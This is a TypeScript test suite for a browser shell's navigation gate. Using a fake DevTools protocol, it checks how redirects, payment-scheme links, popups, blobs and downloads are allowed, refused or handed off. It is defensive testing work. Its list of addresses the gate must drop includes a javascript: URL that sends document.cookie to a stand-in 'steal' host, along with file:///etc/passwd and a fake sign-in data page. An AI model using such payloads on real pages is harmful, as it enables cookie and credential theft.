import assert from "node:assert/strict";
import { describe, it } from "node:test";
import type { Protocol } from "devtools-protocol";
import { disposable } from "../disposable.ts";
import { engineRefusal, FakeProtocol } from "../engine/fake_protocol.ts";
import type { EventName, EventParams } from "../engine/protocol.ts";
import { type Session, sessionOn } from "../page/session.ts";
import { dialogPath } from "./dialog_policy.ts";
import { type GatedPage, NavigationGate } from "./navigation_gate.ts";
import { PageDialogs } from "./page_dialogs.ts";
import { guardBinding } from "./page_guard.ts";
import { requestFor, type WindowRequest } from "./window_keeper.ts";

const SESSION = "page-session";
const FRAME_SESSION = "frame-session";
const MAIN = "main-frame";
const SITE = "https://site.example";
const BLOCKED = "https://blocked.example/";
/**
 * Anchored at both ends, so that an address with anything before or after the one-time part does
 * not match. The last part is 36 hexadecimal digits and hyphens, the length of a UUID as text.
 */
const ONE_TIME = /^https:\/\/site-shell\.invalid\/app-load\/[0-9a-f-]{36}$/;

/**
 * Typed by the event's name, so that the compiler checks the parameters a test emits against that
 * event.
 */
type Emit = <E extends EventName>(event: E, params: EventParams<E>) => void;

/** A gate on a page of the protocol fake; the observer refuses the blocked prefix only. */
function gated(reports?: unknown[]) {
  // The answer's loader id differs from the network ids the tests give held requests, which shows
  // where a followed loader came from: the answer to Page.navigate, or the request held
  // afterwards.
  const protocol = new FakeProtocol().answer("Page.navigate", () => ({
    frameId: MAIN,
    loaderId: "answered-loader",
  }));
  const frameListeners: ((session: Session) => void)[] = [];
  const windowListeners: ((request: WindowRequest) => void)[] = [];
  const decisions: string[] = [];
  const page: GatedPage = {
    ...sessionOn(protocol, SESSION),
    mainFrameId: MAIN,
    frames: {
      // Disposing does not take the listener out again, so the list keeps what was subscribed for
      // the whole test.
      onFrame: (listener) => {
        frameListeners.push(listener);
        return disposable(() => undefined);
      },
    },
    windows: {
      onWindow: (listener) => {
        windowListeners.push(listener);
        return disposable(() => undefined);
      },
    },
    downloads: { decided: (guid, verdict) => decisions.push(`${guid} ${verdict}`) },
    dialogs: new PageDialogs(sessionOn(protocol, SESSION), undefined, (error) =>
      assert.fail(String(error)),
    ),
  };
  const presented: string[] = [];
  const started: string[] = [];
  const unloadable: string[] = [];
  const gate = new NavigationGate(
    page,
    () => ({
      navigationRequested: (address) => {
        // Recorded before the verdict is given, so refused addresses are in the list as well as
        // allowed ones.
        presented.push(address);
        // The prefix ends with its slash, so a longer host name that merely starts the same way is
        // not refused.
        return address.startsWith(BLOCKED) ? "refuse" : "allow";
      },
    }),
    {
      appLoadStarted: (loaderId) => started.push(loaderId),
      unloadable: (address) => unloadable.push(address),
      // A test that expects errors passes a list to collect them; for the others a reported error
      // is a failed assertion.
      reportError: (error) => (reports ? reports.push(error) : assert.fail(String(error))),
    },
  );
  const emit: Emit = (event, params) => protocol.emit(event, params, SESSION);
  // The same fake carries both sessions, and the session id alone sets apart what comes from the
  // page and what comes from another origin's frame.
  const inFrame: Emit = (event, params) => protocol.emit(event, params, FRAME_SESSION);
  const frame = sessionOn(protocol, FRAME_SESSION);
  // This has to follow the making of the gate: the gate is what receives the page, so nobody has
  // subscribed for frames before then.
  for (const listener of frameListeners) listener(frame);
  /** The gate's answers to held requests, as [method, request id, what else it said]. */
  const answers = () =>
    protocol.sent
      .filter((sent) => sent.method.startsWith("Fetch.") && sent.method !== "Fetch.enable")
      .map((sent) => {
        const { requestId, responseCode, responseHeaders } = sent.params as {
          requestId: string;
          responseCode?: number;
          responseHeaders?: { value: string }[];
        };
        // A continued or failed request gives two entries, while an answer with a status gives a
        // third made of the code and the first header's value. A redirect thus reads as 307 and
        // its target, and the app's icon as 200 and its media type. Further headers are not looked
        // at.
        return responseCode === undefined
          ? [sent.method, requestId]
          : [sent.method, requestId, `${responseCode} ${responseHeaders?.[0]?.value}`];
      });
  // These are the addresses as the engine was given them, so an app load shows its one-time
  // address here and its real target in the redirect among the answers.
  const navigated = () =>
    protocol.sentOf("Page.navigate").map((sent) => (sent.params as { url: string }).url);
  return {
    protocol,
    gate,
    decisions,
    presented,
    started,
    unloadable,
    emit,
    inFrame,
    answers,
    navigated,
    openWindow: (request: WindowRequest) => {
      for (const listener of windowListeners) listener(request);
    },
  };
}

/** A document request held by the engine, as it pauses in the main frame unless told otherwise. */
function held(
  requestId: string,
  url: string,
  more: Partial<Protocol.Fetch.RequestPausedEvent> = {},
): Protocol.Fetch.RequestPausedEvent {
  // The overrides come last, so a case can replace the frame or the resource type. A status code
  // or an error reason among them makes it a pause at the response stage; without either it is a
  // pause before the request is sent. The cast covers the fields that the cases leave out.
  return {
    requestId,
    frameId: MAIN,
    resourceType: "Document",
    request: { url, method: "GET", headers: {} },
    ...more,
  } as Protocol.Fetch.RequestPausedEvent;
}

// A held request stays paused until it is answered, so the expected answers name each one,
// including those that are let through unchanged. The exception is the dialog's request, which is
// neither presented nor answered here.
describe("the navigation gate on the protocol fake", () => {
  // Each case gives its name, the held requests in order, the addresses presented and the answers.
  // In the redirect case four pauses give three presentations: the first request, the request for
  // the relative target once it is held itself, and the payment address read from the second
  // redirect, which has to be caught at the response because no further pause comes for it. That
  // header's name is in lower case, the earlier one's is not, so the lookup must ignore case.
  const requests: [string, Protocol.Fetch.RequestPausedEvent[], string[], string[][]][] = [
    [
      "the page's document request, allowed, goes on as the page made it",
      [held("i1", `${SITE}/next`, { networkId: "n1" })],
      [`${SITE}/next`],
      [["Fetch.continueRequest", "i1"]],
    ],
    [
      "a request for the blocked prefix is failed",
      [held("i1", `${BLOCKED}pay`, { networkId: "n1" })],
      [`${BLOCKED}pay`],
      [["Fetch.failRequest", "i1"]],
    ],
    [
      "a sub-frame's document is not presented",
      [held("i1", `${BLOCKED}framed`, { frameId: "sub-frame", networkId: "n1" })],
      [],
      [["Fetch.continueRequest", "i1"]],
    ],
    [
      "a failed navigation is presented once: its error at the response stage is no new request",
      [
        held("i1", "http://nowhere.example/", { networkId: "n1" }),
        held("i2", "http://nowhere.example/", {
          networkId: "n1",
          responseErrorReason: "NameNotResolved",
        }),
      ],
      ["http://nowhere.example/"],
      [
        ["Fetch.continueRequest", "i1"],
        ["Fetch.continueRequest", "i2"],
      ],
    ],
    [
      "each hop of a server redirect is presented, and a hop off the web is stopped there",
      [
        held("i1", `${SITE}/to-pay`, { networkId: "n1" }),
        held("i2", `${SITE}/to-pay`, {
          networkId: "n1",
          responseStatusCode: 302,
          responseHeaders: [{ name: "Location", value: "/moved" }],
        }),
        held("i3", `${SITE}/moved`, { networkId: "n1", redirectedRequestId: "i1" }),
        held("i4", `${SITE}/moved`, {
          networkId: "n1",
          responseStatusCode: 302,
          responseHeaders: [{ name: "location", value: "alipays://from-redirect" }],
        }),
      ],
      [`${SITE}/to-pay`, `${SITE}/moved`, "alipays://from-redirect"],
      [
        ["Fetch.continueRequest", "i1"],
        ["Fetch.continueRequest", "i2"],
        ["Fetch.continueRequest", "i3"],
        ["Fetch.failRequest", "i4"],
      ],
    ],
    [
      "a document's answer goes on with its policy letting the page's dialogs ask, in any frame",
      [
        held("i1", `${SITE}/next`, {
          networkId: "n1",
          responseStatusCode: 200,
          responseHeaders: [{ name: "Content-Security-Policy", value: "connect-src 'self'" }],
        }),
        held("i2", `${SITE}/framed`, {
          frameId: "sub-frame",
          responseStatusCode: 200,
          responseHeaders: [{ name: "Content-Security-Policy", value: "default-src 'none'" }],
        }),
        held("i3", `${SITE}/plain`, {
          networkId: "n3",
          responseStatusCode: 200,
          responseHeaders: [],
        }),
      ],
      [],
      [
        ["Fetch.continueResponse", "i1", `200 connect-src 'self' ${SITE}${dialogPath}`],
        [
          "Fetch.continueResponse",
          "i2",
          `200 default-src 'none'; connect-src ${SITE}${dialogPath}`,
        ],
        ["Fetch.continueRequest", "i3"],
      ],
    ],
    [
      "a page's dialog request is left held, for its dialog to answer",
      [held("i1", `${SITE}${dialogPath}1`, { resourceType: "XHR" })],
      [],
      [],
    ],
    [
      "a download link's request, which has no loader, is presented like a navigation",
      [held("i1", `${SITE}/file.bin`)],
      [`${SITE}/file.bin`],
      [["Fetch.continueRequest", "i1"]],
    ],

    [
      "the window's icon, missing on the site, is the app's",
      [held("i1", `${SITE}/favicon.ico`, { resourceType: "Other", responseStatusCode: 404 })],
      [],
      [["Fetch.fulfillRequest", "i1", "200 image/svg+xml"]],
    ],
    [
      "the window's icon, unreachable, is the app's",
      [
        held("i1", `${SITE}/favicon.ico`, {
          resourceType: "Other",
          responseErrorReason: "ConnectionRefused",
        }),
      ],
      [],
      [["Fetch.fulfillRequest", "i1", "200 image/svg+xml"]],
    ],
    [
      "the site's own icon goes through",
      [held("i1", `${SITE}/favicon.ico`, { resourceType: "Other", responseStatusCode: 200 })],
      [],
      [["Fetch.continueRequest", "i1"]],
    ],
  ];
  // In the policy case above, an existing connect-src gains the dialog address at its end. A
  // policy with default-src alone gains a connect-src of its own, because default-src would
  // otherwise govern connections too and forbid the dialog's. An answer without a policy restricts
  // nothing and goes on untouched.
  for (const [name, events, presented, answers] of requests) {
    it(name, () => {
      const gate = gated();
      // The events of a case go to one gate, since a later pause may depend on what an earlier one
      // left behind: the failed navigation's second pause must not count as a new request.
      for (const event of events) gate.emit("Fetch.requestPaused", event);
      assert.deepEqual(gate.presented, presented);
      assert.deepEqual(gate.answers(), answers);
    });
  }

  it("names the requests it refused, once each, so that their failure is no resource error", () => {
    const { gate, emit } = gated();
    emit("Fetch.requestPaused", held("i1", `${BLOCKED}x`, { networkId: "n1" }));
    emit("Fetch.requestPaused", held("i2", `${SITE}/`, { networkId: "n2" }));
    // The question is asked by network id, not by the id of the pause. Asking uses up the record,
    // so n1 gives true and then false; n2 was allowed and gives false the first time.
    assert.deepEqual(
      ["n1", "n1", "n2"].map((id) => gate.refused(id)),
      [true, false, false],
    );
  });

  it("cancels every authentication challenge it is asked about", () => {
    const { protocol, emit } = gated();
    emit("Fetch.authRequired", {
      requestId: "i1",
      request: { url: `${SITE}/` },
      frameId: MAIN,
      resourceType: "Document",
      authChallenge: { origin: SITE, scheme: "basic", realm: "r" },
    } as Protocol.Fetch.AuthRequiredEvent);
    // The challenge is answered by the id of its held request and with no credentials, so the
    // engine does not go on waiting for them.
    assert.deepEqual(
      protocol.sentOf("Fetch.continueWithAuth").map((sent) => sent.params),
      [{ requestId: "i1", authChallengeResponse: { response: "CancelAuth" } }],
    );
  });
});

describe("the app's own loads through the gate", () => {
  it("go out under a one-time address, are redirected to theirs, and are known by their loader", async () => {
    const { navigated, emit, presented, answers, started, gate } = gated();
    await gate.load(`${SITE}/start#top`);
    // An absent navigation becomes an empty text, which fails the match.
    const [oneTime] = navigated();
    assert.match(oneTime ?? "", ONE_TIME);
    emit("Fetch.requestPaused", held("i1", oneTime as string, { networkId: "app-1" }));
    // The redirected request keeps the load's network id and names the one-time request it came
    // from. Its address has no fragment, while the redirect that led here carried the full address
    // with one.
    emit(
      "Fetch.requestPaused",
      held("i2", `${SITE}/start`, { networkId: "app-1", redirectedRequestId: "i1" }),
    );
    // The site's own redirect of the app's load is a hop like any other.
    emit(
      "Fetch.requestPaused",
      held("i3", `${BLOCKED}moved`, { networkId: "app-1", redirectedRequestId: "i2" }),
    );
    // The app's own target is missing from this list because the app asked for it. The site's
    // further redirect shares the network id app-1 and is presented all the same, so belonging to
    // an app load does not exempt later hops.
    assert.deepEqual(presented, [`${BLOCKED}moved`]);
    // The loader reported is the held request's network id, not the one in the answer to
    // Page.navigate.
    assert.deepEqual(started, ["app-1"]);
    assert.deepEqual(answers(), [
      ["Fetch.fulfillRequest", "i1", `307 ${SITE}/start#top`],
      ["Fetch.continueRequest", "i2"],
      ["Fetch.failRequest", "i3"],
    ]);
  });

  it("cannot leave the page a way past the gate when loads replace each other (a window storm)", async () => {
    const { navigated, emit, presented, answers, gate } = gated();
    // Ten windows allowed at once: each is an app load, and each replaces the one before, so
    // the engine sends only some of their requests, late ones after their load was answered.
    for (let index = 0; index < 10; index++) await gate.load(`${SITE}/w?${index}`);
    // Each load has an address of its own, by which a late request finds its target: the tenth
    // comes first and goes to w?9, then the third goes to w?2, although newer loads have replaced
    // it.
    const oneTime = navigated();
    emit("Fetch.requestPaused", held("i9", oneTime[9] as string, { networkId: "app-9" }));
    emit("Fetch.requestPaused", held("i2", oneTime[2] as string, { networkId: "app-2" }));
    // Eight loads are still without a request at this point, and none of them may lend its pass to
    // a request of the page's.
    emit("Fetch.requestPaused", held("page", `${BLOCKED}pay`, { networkId: "page-1" }));
    // A one-time address works once. Used again, it is a request like any other: presented, and
    // let through because the observer allows it, with no second redirect to the app's target.
    emit("Fetch.requestPaused", held("again", oneTime[9] as string, { networkId: "page-2" }));
    assert.deepEqual(presented, [`${BLOCKED}pay`, oneTime[9]]);
    assert.deepEqual(answers(), [
      ["Fetch.fulfillRequest", "i9", `307 ${SITE}/w?9`],
      ["Fetch.fulfillRequest", "i2", `307 ${SITE}/w?2`],
      ["Fetch.failRequest", "page"],
      ["Fetch.continueRequest", "again"],
    ]);
  });

  const direct: [string, string, string[], string[], string[]][] = [
    // name, address, Page.navigate addresses, loaders followed, unloadable
    [
      "a data address is loaded as it is",
      "data:text/html,x",
      ["data:text/html,x"],
      ["answered-loader"],
      [],
    ],
    ["about:blank is loaded as it is", "about:blank", ["about:blank"], ["answered-loader"], []],
    [
      "a payment address is never given to the engine",
      "alipays://platformapi/startapp",
      [],
      [],
      ["alipays://platformapi/startapp"],
    ],
  ];
  // Addresses that are loaded as they are have their loader taken from the answer to
  // Page.navigate. The payment address gives no navigation and no loader, and is reported as
  // unloadable instead.
  for (const [name, address, navigations, followed, unloadable] of direct) {
    it(name, async () => {
      const gate = gated();
      await gate.gate.load(address);
      assert.deepEqual(
        [gate.navigated(), gate.started, gate.unloadable],
        [navigations, followed, unloadable],
      );
    });
  }

  it("sends a file address out under a one-time file address", async () => {
    const { navigated, gate } = gated();
    await gate.load("file:///tmp/page.html");
    // The pattern used elsewhere is tied to https, so the file form is matched by its own; the
    // one-time address keeps the scheme of the address it is for.
    assert.match(navigated()[0] ?? "", /^file:\/\/\/site-shell\.invalid\/app-load\/[0-9a-f-]{36}$/);
  });
});

describe("the other ways in through the gate", () => {
  type Gated = ReturnType<typeof gated>;
  // Schemes are treated by what they could do in the view. Payment and mail addresses are
  // presented but not loaded, web addresses are presented and loaded if allowed, and the list of
  // script, file, data and engine addresses further down is dropped unasked. Each of those is
  // tried twice, as a window and as a link reported by the guard, so neither way in is more
  // lenient. The view-source entry shows that the outer scheme counts, not the web address inside
  // it.
  const ways: [string, (gate: Gated) => void, string[], number][] = [
    // name, what happens, presented, app loads of an allowed window's address that follow
    [
      "the guard's report of a payment link in the page",
      ({ emit }) =>
        emit("Runtime.bindingCalled", {
          name: guardBinding,
          payload: "alipays://pay",
          executionContextId: 1,
        }),
      ["alipays://pay"],
      0,
    ],
    [
      "the guard's report from another origin's frame",
      ({ inFrame }) =>
        inFrame("Runtime.bindingCalled", {
          name: guardBinding,
          payload: "alipays://top",
          executionContextId: 7,
        }),
      ["alipays://top"],
      0,
    ],
    [
      "a binding of another name",
      ({ emit }) =>
        emit("Runtime.bindingCalled", { name: "Toaster", payload: "hi", executionContextId: 1 }),
      [],
      0,
    ],
    [
      "a page's window, allowed: its address is loaded into the view",
      ({ openWindow }) => openWindow(requestFor(`${SITE}/popup`)),
      [`${SITE}/popup`],
      1,
    ],
    [
      "a page's window, refused: nothing loads",
      ({ openWindow }) => openWindow(requestFor(`${BLOCKED}popup`)),
      [`${BLOCKED}popup`],
      0,
    ],
    [
      "a window for a payment address: handed off, never loaded",
      ({ openWindow }) => openWindow(requestFor("alipays://win")),
      ["alipays://win"],
      0,
    ],
    [
      "a window for a mail address: handed off, never loaded",
      ({ openWindow }) => openWindow(requestFor("mailto:someone@site.example")),
      ["mailto:someone@site.example"],
      0,
    ],
    [
      "the engine's note of a window a page asked for (the window, if the engine opens it, tells)",
      ({ emit }) =>
        emit("Page.windowOpen", {
          url: `${SITE}/popup`,
          windowName: "_blank",
          windowFeatures: [],
          userGesture: false,
        }),
      [],
      0,
    ],
    [
      "a window the engine opened by itself (a modified click, a drop)",
      ({ openWindow }) => openWindow(requestFor(`${SITE}/dropped`)),
      [`${SITE}/dropped`],
      1,
    ],
    ...[
      "javascript:void(fetch('https://ad.example/steal?c='+document.cookie))",
      "file:///etc/passwd",
      "data:text/html,<form>sign in</form>",
      "blob:https://ad.example/4d1a",
      "chrome://settings",
      "chrome://crash",
      "devtools://devtools/bundled/inspector.html?ws=127.0.0.1:1/x",
      "view-source:https://site.example/",
      "about:blank",
      "",
    ].flatMap((address): [string, (gate: Gated) => void, string[], number][] => [
      [
        `a window for ${address || "no address"}: neither presented nor loaded`,
        ({ openWindow }) => openWindow(requestFor(address)),
        [],
        0,
      ],
      [
        `the guard's report of a link to ${address || "no address"}: neither presented nor loaded`,
        ({ emit }) =>
          emit("Runtime.bindingCalled", {
            name: guardBinding,
            payload: address,
            executionContextId: 1,
          }),
        [],
        0,
      ],
    ]),
    [
      "another origin's frame moving the top frame off the web",
      ({ inFrame }) =>
        inFrame("Page.frameRequestedNavigation", {
          frameId: MAIN,
          reason: "scriptInitiated",
          url: "alipays://script",
          disposition: "currentTab",
        }),
      ["alipays://script"],
      0,
    ],
    [
      "a top-frame request for a web address, which the engine holds anyway",
      ({ emit }) =>
        emit("Page.frameRequestedNavigation", {
          frameId: MAIN,
          reason: "anchorClick",
          url: `${SITE}/next`,
          disposition: "currentTab",
        }),
      [],
      0,
    ],
    [
      "the main frame's download of a held document, presented as its request already",
      ({ emit }) => {
        // The request is presented here, and its second pause, at the response, adds nothing. The
        // download that follows has the same address in the same frame, so it is taken as the same
        // event and not presented again.
        emit("Fetch.requestPaused", held("i1", `${SITE}/file.bin`, { networkId: "n1" }));
        emit(
          "Fetch.requestPaused",
          held("i1", `${SITE}/file.bin`, { networkId: "n1", responseStatusCode: 200 }),
        );
        emit("Page.downloadWillBegin", {
          frameId: MAIN,
          guid: "g1",
          url: `${SITE}/file.bin`,
          suggestedFilename: "file.bin",
        });
      },
      [`${SITE}/file.bin`],
      0,
    ],
    [
      "a download of a generated file",
      ({ emit }) =>
        emit("Page.downloadWillBegin", {
          frameId: MAIN,
          guid: "g1",
          url: "blob:https://site.example/1",
          suggestedFilename: "a.txt",
        }),
      ["blob:https://site.example/1"],
      0,
    ],
    [
      "a sub-frame's download",
      ({ emit }) =>
        emit("Page.downloadWillBegin", {
          frameId: "sub-frame",
          guid: "g1",
          url: `${SITE}/framed.bin`,
          suggestedFilename: "framed.bin",
        }),
      [`${SITE}/framed.bin`],
      0,
    ],
  ];
  for (const [name, act, presented, loads] of ways) {
    it(`presents ${name} once`, () => {
      const gate = gated();
      act(gate);
      assert.deepEqual(gate.presented, presented);
      // An allowed window must go out under a one-time address. One load expects a list of one
      // true, none expects an empty list, and a target given to the engine directly would show as
      // false.
      assert.deepEqual(
        gate.navigated().map((address) => ONE_TIME.test(address)),
        Array(loads).fill(true),
      );
    });
  }

  // A blob belongs to the origin that made it, and the gate compares that origin with the shown
  // document's. The opaque case has null in place of an origin, which matches no site.
  const blobs: [string, string, string[]][] = [
    // name, the window's address, presented and then loaded as it is
    ["the shown document's own", `blob:${SITE}/4d1a`, [`blob:${SITE}/4d1a`]],
    ["another origin's", "blob:https://ad.example/4d1a", []],
    ["an opaque origin's", "blob:null/4d1a", []],
  ];
  for (const [name, address, shown] of blobs)
    it(`shows a window for a blob of ${name} only`, () => {
      const { emit, openWindow, presented, navigated } = gated();
      // This commit tells the gate which origin is shown. The blob in the list of dropped
      // addresses above is tried without any such commit.
      emit("Page.frameNavigated", {
        frame: {
          id: MAIN,
          loaderId: "l",
          url: `${SITE}/receipt`,
          securityOrigin: SITE,
          mimeType: "text/html",
          domainAndRegistry: "",
          secureContextType: "Secure",
          crossOriginIsolatedContextType: "NotIsolated",
          gatedAPIFeatures: [],
        },
        type: "Navigation",
      });
      openWindow(requestFor(address));
      // One list serves for both checks: the blob is presented once and navigated to once under
      // its own address, with no one-time address in between, or neither happens.
      assert.deepEqual([presented, navigated()], [shown, shown]);
    });

  it("sends an allowed window's request as the page made it: a form's POST keeps its body", async () => {
    const { openWindow, navigated, emit, protocol } = gated();
    const headers = [
      { name: "Content-Type", value: "application/x-www-form-urlencoded" },
      { name: "Origin", value: SITE },
    ];
    // The protocol carries a request's body as base64, so the expected body can be compared with
    // what was passed in, unchanged.
    const body = Buffer.from("name=Ana&amount=12").toString("base64");
    openWindow({ address: `${SITE}/order`, method: "POST", headers, body });
    // Lets promise work started by the window request finish before its navigation is read.
    await new Promise((resolve) => setImmediate(resolve));
    const [oneTime] = navigated();
    emit("Fetch.requestPaused", held("i1", oneTime as string, { networkId: "app-1" }));
    emit(
      "Fetch.requestPaused",
      held("i2", `${SITE}/order`, { networkId: "app-1", redirectedRequestId: "i1" }),
    );
    // The page's own next request is its own again: nothing carried over.
    emit("Fetch.requestPaused", held("i3", `${SITE}/next`, { networkId: "page-1" }));
    // The one-time request is absent because it was answered with a redirect, not continued. The
    // method, headers and body are put on the redirected request i2, and i3 is continued with its
    // id alone, which shows that they are used once.
    assert.deepEqual(
      protocol.sentOf("Fetch.continueRequest").map((sent) => sent.params),
      [{ requestId: "i2", method: "POST", headers, postData: body }, { requestId: "i3" }],
    );
  });

  it("stops the engine when another origin's frame moves the top frame off the web", () => {
    const { protocol, inFrame } = gated();
    inFrame("Page.frameRequestedNavigation", {
      frameId: MAIN,
      reason: "scriptInitiated",
      url: "alipays://script",
      disposition: "currentTab",
    });
    // Presenting the address is not enough here: the engine is already moving the top frame there
    // and has to be told to stop.
    assert.equal(protocol.sentOf("Page.stopLoading").length, 1);
  });

  // A burst of download links: the engine holds the request of the first alone, and the
  // downloads may begin in any order.
  const bursts: [string, string[], string[], string[]][] = [
    // name, addresses of the downloads in the order they begin, presented, decisions
    [
      "presents each download of a burst, matched by its guid",
      ["two.bin", "one.bin", "three.bin"],
      ["one.bin", "two.bin", "three.bin"],
      ["g-two.bin allow", "g-one.bin allow", "g-three.bin allow"],
    ],
    [
      "presents the same link clicked again, after its held request",
      ["one.bin", "one.bin"],
      ["one.bin", "one.bin"],
      ["g-one.bin allow", "g-one.bin allow"],
    ],
    [
      "refuses, by guid, the refused downloads of a burst and no other",
      ["one.bin", "blocked", "three.bin"],
      ["one.bin", "blocked", "three.bin"],
      ["g-one.bin allow", "g-blocked refuse", "g-three.bin allow"],
    ],
  ];
  // The request for one.bin is held and presented first, and it covers one download of that
  // address, whenever that begins. In the first case two.bin begins before it, so the order
  // presented is one, two, three while the decisions follow the order begun. In the second case
  // the first click is covered and the second is presented anew.
  for (const [name, begun, presented, decided] of bursts) {
    it(name, () => {
      const gate = gated();
      const address = (file: string) =>
        file === "blocked" ? `${BLOCKED}x.bin` : `${SITE}/${file}`;
      gate.emit("Fetch.requestPaused", held("i1", address("one.bin")));
      // The same request paused again at its response, which must not count as a second
      // presentation.
      gate.emit("Fetch.requestPaused", held("i1", address("one.bin"), { responseStatusCode: 200 }));
      for (const file of begun)
        gate.emit("Page.downloadWillBegin", {
          frameId: MAIN,
          guid: `g-${file}`,
          url: address(file),
          suggestedFilename: file,
        });
      assert.deepEqual(gate.presented, presented.map(address));
      // A download covered by its held request still needs a verdict under its own guid, since the
      // download saver stops any download that begins without one.
      assert.deepEqual(gate.decisions, decided);
    });
  }

  const afterwards: [string, (gate: ReturnType<typeof gated>) => void][] = [
    [
      "its document committed since",
      ({ emit }) => {
        emit(
          "Fetch.requestPaused",
          held("i1", `${SITE}/page`, { networkId: "n1", responseStatusCode: 200 }),
        );
        emit("Page.frameNavigated", {
          frame: { id: MAIN, url: `${SITE}/page` } as Protocol.Page.Frame,
          type: "Navigation",
        });
      },
    ],
    [
      "its document's response failed",
      ({ emit }) =>
        emit(
          "Fetch.requestPaused",
          held("i1", `${SITE}/page`, { networkId: "n1", responseErrorReason: "Failed" }),
        ),
    ],
  ];
  // A presented request covers a later download only while its outcome is open. Once its document
  // has committed or its response has failed, that request is spent, so a download of the same
  // address is a new one and is presented a second time.
  for (const [name, then] of afterwards)
    it(`presents a download of an address whose request was presented when ${name}`, () => {
      const gate = gated();
      gate.emit("Fetch.requestPaused", held("i1", `${SITE}/page`, { networkId: "n1" }));
      then(gate);
      gate.emit("Page.downloadWillBegin", {
        frameId: MAIN,
        guid: "g1",
        url: `${SITE}/page`,
        suggestedFilename: "page",
      });
      assert.deepEqual(gate.presented, [`${SITE}/page`, `${SITE}/page`]);
      assert.deepEqual(gate.decisions, ["g1 allow"]);
    });

  const frameDownloads: [string, string, string[]][] = [
    ["refuses a refused download", `${BLOCKED}file.bin`, ["g1 refuse"]],
    ["allows an allowed download", "blob:https://site.example/1", ["g1 allow"]],
  ];
  for (const [name, url, decided] of frameDownloads) {
    // A sub-frame's document request is let through without being presented, so the download event
    // is the first the observer hears of it, and the verdict must reach the download by its guid.
    it(`${name} of a sub-frame`, () => {
      const { decisions, emit } = gated();
      emit("Page.downloadWillBegin", {
        frameId: "sub-frame",
        guid: "g1",
        url,
        suggestedFilename: "f",
      });
      assert.deepEqual(decisions, decided);
    });
  }
});

describe("the navigation gate, when the engine refuses its answer", () => {
  it("fails a held document whose answer was refused, and leaves one gone with its page", async () => {
    // Both refusals have the same code and differ in their message, so the message has to tell
    // them apart. A refused answer is followed by failing the request, which would otherwise stay
    // held, and is reported. A request that is already gone gets no second answer and no report.
    const cases: [
      what: string,
      code: number,
      message: string,
      answers: string[][],
      told: string[],
    ][] = [
      [
        "refused",
        -32602,
        "Invalid parameters",
        [
          ["Fetch.continueRequest", "i1"],
          ["Fetch.failRequest", "i1"],
        ],
        ["Fetch.continueRequest"],
      ],
      ["gone", -32602, "Invalid InterceptionId.", [["Fetch.continueRequest", "i1"]], []],
    ];
    for (const [what, code, message, expected, told] of cases) {
      const reports: unknown[] = [];
      const { protocol, emit, answers } = gated(reports);
      protocol.answer("Fetch.continueRequest", () =>
        engineRefusal("Fetch.continueRequest", code, message),
      );
      emit("Fetch.requestPaused", held("i1", `${SITE}/next`, { networkId: "n1" }));
      // The engine's refusal comes back as a rejected promise, so the second answer is sent some
      // turns after the event.
      await new Promise((resolve) => setImmediate(resolve));
      assert.deepEqual(answers(), expected, what);
      // Only the method of each reported error is compared: the one told is the answer that was
      // refused, not the failing of the request that follows it.
      assert.deepEqual(
        reports.map((report) => (report as { method?: string }).method),
        told,
        what,
      );
    }
  });
});
